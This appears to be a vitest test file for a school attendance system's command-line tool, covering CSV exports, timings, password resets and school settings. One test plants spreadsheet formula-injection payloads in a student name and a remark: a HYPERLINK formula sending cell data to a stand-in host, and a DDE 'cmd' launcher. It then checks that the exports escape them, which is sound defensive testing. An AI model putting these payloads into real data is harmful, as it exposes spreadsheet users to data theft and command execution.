import { spawn, spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, statSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { COMMANDS } from '../src/cli/dispatch.js';
import { repoRoot } from '../src/config.js';
import { parseCsv } from '../src/roster/csv.js';
import { addDays, dateIn, monthBounds } from '../src/time/dates.js';
import { school } from './helpers/cli.js';
import { demoFacts, makeLeaveDay } from './helpers/demo.js';
import {
  backends,
  DEMO_PASSWORD,
  startServer,
  TEST_TIMEZONE,
  type TestServer,
} from './helpers/server.js';

describe.each(backends)('school commands (%s)', (backend) => {
  let server: TestServer;
  // Made while the suite is being collected, before beforeAll runs, so each backend gets a folder
  // of its own.
  const folder = mkdtempSync(join(tmpdir(), 'rollwick-commands-'));

  beforeAll(async () => {
    server = await startServer(backend);
  });
  afterAll(async () => {
    // The server is still unset if startServer failed; the optional call lets the folder be
    // removed even then.
    await server?.close();
    rmSync(folder, { recursive: true, force: true });
  });

  test("the register's figures equal the report's for every student, this month and last", async () => {
    const teacher = await server.signInTeacher('T001');
    const f = await demoFacts(server.db);
    const classId = f.class10A;
    // A leave day in 10-A, this month or last, whatever weekday the demo's own leave fell on.
    const parent = await server.signInParent('9876543210');
    await makeLeaveDay(server, f, { teacherA: teacher.token, parentA: parent.token });
    const thisMonth = server.today().slice(0, 7);
    const lastMonth = addDays(`${thisMonth}-01`, -1).slice(0, 7);
    let leaveDays = 0;
    let absentDays = 0;
    for (const month of [lastMonth, thisMonth]) {
      const out = join(folder, `register-${month}.csv`);
      const run = await school(server.config, [
        'export',
        'register',
        '--school',
        'demo01',
        '--class',
        '10-A',
        '--month',
        month,
        '--out',
        out,
      ]);
      expect(run.err).toBe('');
      const table = parseCsv(out, readFileSync(out, 'utf8'));
      const days = table.header.slice(3, -6);
      expect(table.header.slice(-6)).toEqual([
        'present',
        'absent',
        'leave',
        'total',
        'percentage',
        'late',
      ]);
      expect(table.records.length).toBeGreaterThan(20);
      const { first, last } = monthBounds(`${month}-01`);
      for (const { fields } of table.records) {
        const student = await server.db
          .selectFrom('students')
          .select('id')
          .where('admission_no', '=', fields[1])
          .executeTakeFirstOrThrow();
        const report = await server.get(
          `/api/attendance.php?action=report&student_id=${student.id}&class_id=${classId}` +
            `&start_date=${first}&end_date=${last}`,
          teacher.token,
        );
        const figures = fields.slice(-6).map(Number);
        expect(figures, fields[2]).toEqual([
          report.body.data.present_days,
          report.body.data.absent_days,
          report.body.data.leave_days,
          report.body.data.total_days,
          report.body.data.attendance_percentage,
          report.body.data.late_days,
        ]);
        const cells = fields.slice(3, 3 + days.length);
        const count = (...codes: string[]) => cells.filter((c) => codes.includes(c)).length;
        expect([count('P', 'LT'), count('A'), count('L'), count('LT')]).toEqual([
          figures[0],
          figures[1],
          figures[2],
          figures[5],
        ]);
        leaveDays += figures[2];
        absentDays += figures[1];
      }
    }
    // The demo's history has both, so the comparison covered every rule.
    expect(leaveDays).toBeGreaterThan(0);
    expect(absentDays).toBeGreaterThan(0);
  });

  test('export attendance gives every mark of the range, once', async () => {
    const to = addDays(server.today(), -1);
    const from = addDays(to, -6);
    const run = await school(server.config, [
      'export',
      'attendance',
      '--school',
      'DEMO01',
      '--from',
      from,
      '--to',
      to,
    ]);
    expect(run.code).toBe(0);
    const table = parseCsv('marks.csv', run.out);
    expect(table.header).toEqual([
      'date',
      'timing',
      'class',
      'roll_number',
      'student_id',
      'student_name',
      'status',
      'remarks',
      'first_marked_by',
      'first_marked_at',
      'last_marked_by',
      'last_marked_at',
      'code',
      'code_name',
      'counts_as',
      'arrival_time',
    ]);
    const stored = await server.db
      .selectFrom('attendance')
      .select(['attendance_date', 'status', 'student_id', 'timing_id'])
      .where('attendance_date', '>=', from)
      .where('attendance_date', '<=', to)
      .execute();
    expect(stored.length).toBeGreaterThan(0);
    expect(table.records).toHaveLength(stored.length);
    const keys = table.records.map(({ fields }) => `${fields[0]}|${fields[1]}|${fields[4]}`);
    expect(new Set(keys).size).toBe(stored.length);
    expect(run.err).toBe(`${stored.length} mark(s) exported\n`);
  });

  test('exported names and remarks open in a spreadsheet as text, never as formulas', async () => {
    const mark = await server.db
      .selectFrom('attendance')
      .innerJoin('students', 'students.id', 'attendance.student_id')
      .innerJoin('classes', 'classes.id', 'attendance.class_id')
      .select([
        'attendance.id',
        'student_id',
        'admission_no',
        'attendance_date',
        'class_name',
        'section',
      ])
      .where('attendance_date', '<', server.today())
      .orderBy('attendance_date', 'desc')
      .executeTakeFirstOrThrow();
    const name = '=HYPERLINK("http://x.example/?"&A1,"Aisha")';
    await server.db
      .updateTable('students')
      .set({ student_name: name })
      .where('id', '=', mark.student_id)
      .execute();
    await server.db
      .updateTable('attendance')
      .set({ remarks: "+cmd|' /C calc'!A0" })
      .where('id', '=', mark.id)
      .execute();
    const date = mark.attendance_date;
    const marks = await school(server.config, [
      'export',
      'attendance',
      '--school',
      'DEMO01',
      '--from',
      date,
      '--to',
      date,
    ]);
    const rows = parseCsv('marks.csv', marks.out)
      .records.map(({ fields }) => fields)
      .filter((fields) => fields[4] === mark.admission_no);
    expect(new Set(rows.map((fields) => fields[5]))).toEqual(new Set([`'${name}`]));
    expect(rows.map((fields) => fields[7])).toContain("'+cmd|' /C calc'!A0");

    const register = await school(server.config, [
      'export',
      'register',
      '--school',
      'DEMO01',
      '--class',
      `${mark.class_name}-${mark.section}`,
      '--month',
      date.slice(0, 7),
    ]);
    const table = parseCsv('register.csv', register.out);
    expect(table.header).toContain(date);
    const student = table.records.find(({ fields }) => fields[2] === `'${name}`);
    // The figures stay numbers.
    expect(student?.fields.slice(-6).join(',')).toMatch(/^\d+,\d+,\d+,\d+,\d+(\.\d+)?,\d+$/);
  });

  test('timings set keeps the id and history of a timing whose name stays', async () => {
    // Read before the command runs, so that the ids can be compared afterwards.
    const before = await server.db
      .selectFrom('school_timings')
      .select(['id', 'timing_name'])
      .orderBy('id')
      .execute();
    const morning = before.find((t) => t.timing_name === 'Morning Attendance')!;
    const afternoon = before.find((t) => t.timing_name === 'Afternoon Attendance')!;
    const marks = async (timingId: number) =>
      (
        await server.db
          .selectFrom('attendance')
          .select('id')
          .where('timing_id', '=', timingId)
          .execute()
      ).length;
    // Has to be above zero, or the later check that the marks survive would prove nothing.
    const afternoonMarks = await marks(afternoon.id);
    expect(afternoonMarks).toBeGreaterThan(0);

    // Morning stays with new times, Afternoon is left out and Evening is new, which covers the
    // three things that can happen to a timing.
    const run = await school(server.config, [
      'timings',
      'set',
      '--school',
      'DEMO01',
      'Morning Attendance=07:45-08:15',
      'Evening Check=15:00-15:30',
    ]);
    expect(run.code).toBe(0);
    const after = await server.db
      .selectFrom('school_timings')
      .select(['id', 'timing_name', 'start_time', 'end_time', 'is_active'])
      .orderBy('id')
      .execute();
    // Morning is changed in place under its old id. Afternoon is switched off rather than deleted,
    // because its marks still refer to it. Evening gets a new row, last in id order.
    expect(after).toEqual([
      { ...morning, start_time: '07:45', end_time: '08:15', is_active: 1 },
      { ...afternoon, start_time: '12:30', end_time: '13:00', is_active: 0 },
      expect.objectContaining({ timing_name: 'Evening Check', is_active: 1 }),
    ]);
    expect(await marks(afternoon.id)).toBe(afternoonMarks);

    // An end before its start, hours past the end of the day and a missing equals sign are each
    // refused with code 2. The row count afterwards shows that no Lunch row was left behind.
    for (const bad of ['Lunch=13:00-12:00', 'Lunch=25:00-26:00', 'Lunch 13:00-14:00']) {
      const refused = await school(server.config, ['timings', 'set', '--school', 'DEMO01', bad]);
      expect(refused.code, bad).toBe(2);
    }
    const unchanged = await server.db.selectFrom('school_timings').select('id').execute();
    expect(unchanged).toHaveLength(3);
  });

  test('password reset gives a new password and signs out every session of the account', async () => {
    const first = await server.signInTeacher('T002');
    const second = await server.signInTeacher('T002');
    const other = await server.signInTeacher('T001');
    const file = join(folder, 't002.csv');
    const run = await school(server.config, [
      'password',
      'reset',
      '--school',
      'DEMO01',
      '--teacher',
      't002',
      '--credentials',
      file,
    ]);
    expect(run.out).toContain('2 session(s) signed out');
    expect(statSync(file).mode & 0o777).toBe(0o600);
    const [record] = parseCsv(file, readFileSync(file, 'utf8')).records;
    const password = record.fields[4];
    expect(password).toMatch(/^[A-Za-z0-9]{12,}$/);
    expect(run.out).not.toContain(password);

    for (const token of [first.token, second.token]) {
      expect((await server.get('/api/classes.php', token)).status).toBe(401);
    }
    expect((await server.get('/api/classes.php', other.token)).status).toBe(200);
    await expect(server.signInTeacher('T002', DEMO_PASSWORD)).rejects.toThrow();
    await server.signInTeacher('T002', password);

    const printed = await school(server.config, [
      'password',
      'reset',
      '--school',
      'DEMO01',
      '--parent',
      '+91 98765 43211',
    ]);
    const shown = /: (\S+)\n/.exec(printed.out)![1];
    await server.signInParent('9876543211', shown);

    const officeBody = { school_code: 'DEMO01', staff_id: 'O001', password: DEMO_PASSWORD };
    const office = await server.send('POST', '/api/office/sign-in', { body: officeBody });
    const reset = await school(server.config, [
      'password',
      'reset',
      '--school',
      'DEMO01',
      '--office',
      'o001',
    ]);
    expect(reset.out).toMatch(/^New password of office account O001 \(.+\) of DEMO01: \S+\n/);
    const officePassword = /: (\S+)\n/.exec(reset.out)![1];
    expect((await server.get('/api/office/account', office.body.token as string)).status).toBe(401);
    const again = await server.send('POST', '/api/office/sign-in', {
      body: { ...officeBody, password: officePassword },
    });
    expect(again.status).toBe(200);

    // A deactivated account gets its password and is told it cannot use it yet.
    const deactivate = (active: number) =>
      server.db
        .updateTable('teachers')
        .set({ is_active: active })
        .where('teacher_id', '=', 'T002')
        .execute();
    await deactivate(0);
    try {
      const off = await school(server.config, [
        'password',
        'reset',
        '--school',
        'DEMO01',
        '--teacher',
        'T002',
      ]);
      expect(off.out).toContain('The teacher is deactivated and cannot sign in with it');
      expect(printed.out).not.toContain('deactivated');
    } finally {
      await deactivate(1);
    }
  });

  test("school set: the school's day follows its new time zone at once, for those signed in", async () => {
    const teacher = await server.signInTeacher('T001');
    const [student] = (await server.get('/api/students.php', teacher.token)).body.data;
    const timing = await server.db
      .selectFrom('school_timings')
      .select('id')
      .where('is_active', '=', 1)
      .executeTakeFirstOrThrow();
    const zone = 'Pacific/Pago_Pago';
    const set = (args: string[]) =>
      school(server.config, ['school', 'set', '--school', 'DEMO01', ...args]);
    try {
      const run = await set(['--timezone', zone, '--name', 'Demo School of the South Seas']);
      expect(run.err).toBe('');
      expect(run.out).toBe(
        `DEMO01: time zone ${TEST_TIMEZONE} → ${zone}, name Rollwick Demo School → Demo School of the South Seas\n`,
      );
      const before = dateIn(zone);
      const saved = await server.send('POST', '/api/attendance.php', {
        token: teacher.token,
        body: {
          student_id: student.id,
          class_id: student.class_id,
          teacher_id: teacher.id,
          timing_id: timing.id,
          status: 'present',
        },
      });
      // Pago Pago is a day and more behind Kiritimati, where the school was.
      expect([before, dateIn(zone)]).toContain(saved.body.data.date);
      expect(saved.body.data.date).not.toBe(dateIn(TEST_TIMEZONE));
      expect((await set(['--timezone', 'Mars/Olympus'])).err).toContain(
        'Mars/Olympus is not a time zone name',
      );
      expect((await set(['--timezone', zone])).out).toBe('DEMO01: nothing to change\n');
    } finally {
      await set(['--timezone', TEST_TIMEZONE, '--name', 'Rollwick Demo School']);
    }
  });

  test("school set --language: the school's language reaches the sign-in reply", async () => {
    const set = (args: string[]) =>
      school(server.config, ['school', 'set', '--school', 'DEMO01', ...args]);
    const signedIn = async () =>
      (await server.signInTeacher('T001')) as { school_language?: string };
    try {
      expect((await signedIn()).school_language).toBeNull();
      expect((await set(['--language', 'HI'])).out).toBe('DEMO01: language en → hi\n');
      expect((await signedIn()).school_language).toBe('hi');
      expect((await set(['--language', 'fr'])).err).toContain(
        'fr is not one of the languages en, hi, bn',
      );
      expect((await signedIn()).school_language).toBe('hi');
    } finally {
      await set(['--language', 'en']);
    }
  });
});

describe('school command line', () => {
  test('piped into a reader that stops early, it ends quietly', async () => {
    const server = await startServer('sqlite');
    try {
      const child = spawn(
        process.execPath,
        [
          'dist/cli/school.js',
          'export',
          'attendance',
          '--school',
          'DEMO01',
          '--from',
          '2000-01-01',
          '--to',
          '2100-12-31',
        ],
        { env: { PATH: process.env.PATH, SQLITE_PATH: server.config.sqlitePath } },
      );
      let stderr = '';
      child.stderr.on('data', (chunk) => (stderr += chunk));
      // As `| head -1` does: the first lines read, then the pipe closed.
      await new Promise((resolve) => child.stdout.once('data', resolve));
      child.stdout.destroy();
      const code = await new Promise((resolve) => child.once('exit', resolve));
      // Its own summary, at most; no stack trace of the failed write.
      expect(stderr).not.toMatch(/EPIPE|Error|\n\s+at /);
      expect(code).toBe(0);
    } finally {
      await server.close();
    }
  });

  test('npm run school at the repository root reads paths from where it was run', () => {
    const folder = mkdtempSync(join(tmpdir(), 'rollwick-npm-'));
    try {
      // The sample path is relative to the repository root, so the import works only if the script
      // resolves it from the directory where npm was started. The environment is cut down to what
      // npm needs plus a database path in the temporary folder, which keeps the developer's own
      // settings out of the result.
      const run = spawnSync(
        'npm',
        [
          'run',
          '--silent',
          'school',
          '--',
          'import',
          'samples/roster-spreadsheet.csv',
          '--dry-run',
        ],
        {
          cwd: repoRoot,
          encoding: 'utf8',
          env: {
            PATH: process.env.PATH,
            HOME: process.env.HOME,
            SQLITE_PATH: join(folder, 'x.db'),
          },
        },
      );
      // The silent flag keeps npm's own banner out of the output, so what is checked here comes
      // from the command.
      expect(run.stderr).toBe('');
      expect(run.status).toBe(0);
      expect(run.stdout).toMatch(/^would create school SUN01 \(Sunrise Public School\)$/m);
      expect(run.stdout).toContain('Would import roster spreadsheet (roster-spreadsheet.csv):');
    } finally {
      rmSync(folder, { recursive: true, force: true });
    }
  });

  // Names of two words, such as "export register", are split because the command line takes each
  // word as its own argument. The database path does not exist, so help has to be answered without
  // opening it.
  test.each(COMMANDS.map((command) => [command.name]))('%s answers --help', async (name) => {
    const run = await school({ sqlitePath: '/nonexistent/x.db' } as never, [
      ...name.split(' '),
      '--help',
    ]);
    expect(run.code).toBe(0);
    expect(run.out).toMatch(new RegExp(`^Usage: npm run school -- ${name}`));
  });

  test.each([
    [['frobnicate'], 2, /Unknown command: frobnicate/],
    [['export', 'register', '--school'], 2, /--school/],
    [['import'], 2, /give one PATH/],
    [[], 2, /Commands:/],
  ])('%j exits with %i', async (args, code, message) => {
    // Mistakes in the arguments must be found before the database is needed. The message may be on
    // either stream, so both are searched.
    const run = await school({ sqlitePath: '/nonexistent/x.db' } as never, args);
    expect(run.code).toBe(code);
    expect(run.out + run.err).toMatch(message);
  });
});
